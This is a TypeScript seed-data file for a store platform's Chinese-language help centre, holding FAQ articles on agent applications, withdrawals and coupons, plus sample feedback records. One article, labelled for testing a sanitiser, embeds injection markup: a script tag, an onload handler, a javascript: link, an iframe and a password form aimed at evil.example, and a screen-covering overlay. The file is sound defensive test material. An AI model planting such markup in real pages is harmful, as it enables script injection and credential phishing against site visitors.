// Seeded help articles of the agents' category, more than one page of them, and the feedback the demo store
// sent earlier. One article carries the kind of markup a careless editor pastes in, for the sanitiser.
import { picture } from '../core/pictures'

export interface SeedArticle {
  title: string
  content: string
}

const p = (...lines: string[]) => lines.map((l) => `<p>${l}</p>`).join('')

const BASICS: SeedArticle[] = [
  {
    title: '如何申请成为平台代理？',
    content:
      p('在登录页注册账号后，按提示填写代理申请表并上传身份证件与营业执照。') +
      `<ol><li>填写门店名称、联系人和联系电话；</li><li>在地图上选择门店位置；</li><li>上传证件照片并提交。</li></ol>` +
      p('平台会在 <strong>3-7 个工作日</strong>内完成审核。'),
  },
  { title: '审核未通过怎么办？', content: p('在审核结果页查看未通过原因，修改资料后重新提交即可。') },
  {
    title: '如何缴纳加盟费？',
    content: p('通过银行转账缴纳加盟费后，在首页“加盟费”中上传转账凭证，平台核对后确认。'),
  },
  { title: '技师申请加入门店后如何处理？', content: p('在“技师管理”的“审核中”中查看申请，可同意签约或填写原因拒绝。') },
  { title: '如何设置技师的返佣比例？', content: p('在技师卡片上点击“返佣比例”，从平台提供的比例中选择一项。') },
  {
    title: '首页展示是什么？',
    content:
      p('首页展示可让最多三名技师在所选城市的首页推荐位展示一个时段。') +
      `<p><img src="${picture('banner-help')}" alt="首页展示示意"></p>`,
  },
  { title: '订单的各个状态是什么意思？', content: p('从待付款到已完成，订单详情页的顶部会显示订单当前所处的状态。') },
  { title: '如何回复顾客的评价？', content: p('在评价列表中点击“回复”，输入内容后提交，顾客即可看到门店的回复。') },
  { title: '如何将顾客加入黑名单？', content: p('在订单详情页点击“拉黑”，该顾客将无法再预约本门店的技师。') },
  {
    title: '可提现金额与待结算金额有什么区别？',
    content: p('顾客确认服务完成后，订单收入由待结算金额转入可提现金额。'),
  },
  { title: '提现多久到账？', content: p('提现申请一般在 1-3 个工作日内到账，节假日顺延。') },
  { title: '如何绑定提现账户？', content: p('在“提现账户”中可绑定银行卡、支付宝或微信收款账户，绑定时需短信验证。') },
  { title: '忘记提现密码怎么办？', content: p('在“账号与安全”中选择修改提现密码，通过短信验证码重新设置。') },
  { title: '如何创建优惠券？', content: p('在“优惠券”中点击添加，选择门槛和金额、有效期及适用技师后提交审核。') },
  { title: '优惠券审核需要多久？', content: p('优惠券提交后由平台审核，一般在 1 个工作日内完成。') },
  { title: '如何修改门店营业时间？', content: p('在“店铺设置”中修改营业日和营业时间，保存后顾客端即可看到。') },
  { title: '如何更换绑定手机号？', content: p('在“账号与安全”中先验证原手机号，再输入新的手机号并完成验证。') },
  { title: '如何联系平台客服？', content: p('在首页或消息页点击“联系客服”，即可与平台客服在线沟通。') },
]

/** Markup that must never run or cover the screen: a script, handlers, a frame, a form, a fixed overlay. */
export const HOSTILE_ARTICLE: SeedArticle = {
  title: '注销账号需要注意什么？',
  content:
    `<p>注销前请先处理完所有订单并提现全部余额。</p>` +
    `<script>window.__helpArticleRan = true</script>` +
    `<p><img src="${picture('photo-help-cancel')}" alt="" onload="window.__helpArticleRan = true"></p>` +
    `<p><a href="javascript:window.__helpArticleRan=true">点此立即注销</a></p>` +
    `<iframe src="https://evil.example/"></iframe>` +
    `<form action="https://evil.example/"><input name="password"></form>` +
    `<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:#000;color:#fff;z-index:9999">遮罩</div>` +
    `<p>注销申请提交后，工作人员会在 3-15 个工作日内协助您完成注销。</p>`,
}

export const seedHelpArticles: SeedArticle[] = [...BASICS.slice(0, 16), HOSTILE_ARTICLE, ...BASICS.slice(16)]

export const seedFeedbackTypes = ['功能异常', '体验问题', '产品建议', '其他'].map((title, i) => ({ id: i + 1, title }))

export interface SeedFeedback {
  body: string
  type_id: number
  thumb: string[]
  create_time: string
  replay: string
  /** The avatar as the record carries it; empty for an account that had none then. */
  head_img: string
}

export function seedFeedbackOf(avatar: string): SeedFeedback[] {
  return [
    {
      body: '技师列表下拉刷新后偶尔会显示两条相同的技师，麻烦看一下。',
      type_id: 1,
      thumb: [picture('photo-feedback-list'), picture('photo-feedback-detail')],
      create_time: '2024-05-10 14:26:34',
      replay: '感谢反馈，该问题已在新版本中修复，请更新后使用。',
      head_img: avatar,
    },
    {
      body: '希望收入明细可以按月份导出。',
      type_id: 3,
      thumb: [],
      create_time: '2024-04-22 09:12:05',
      replay: '',
      head_img: '',
    },
  ]
}
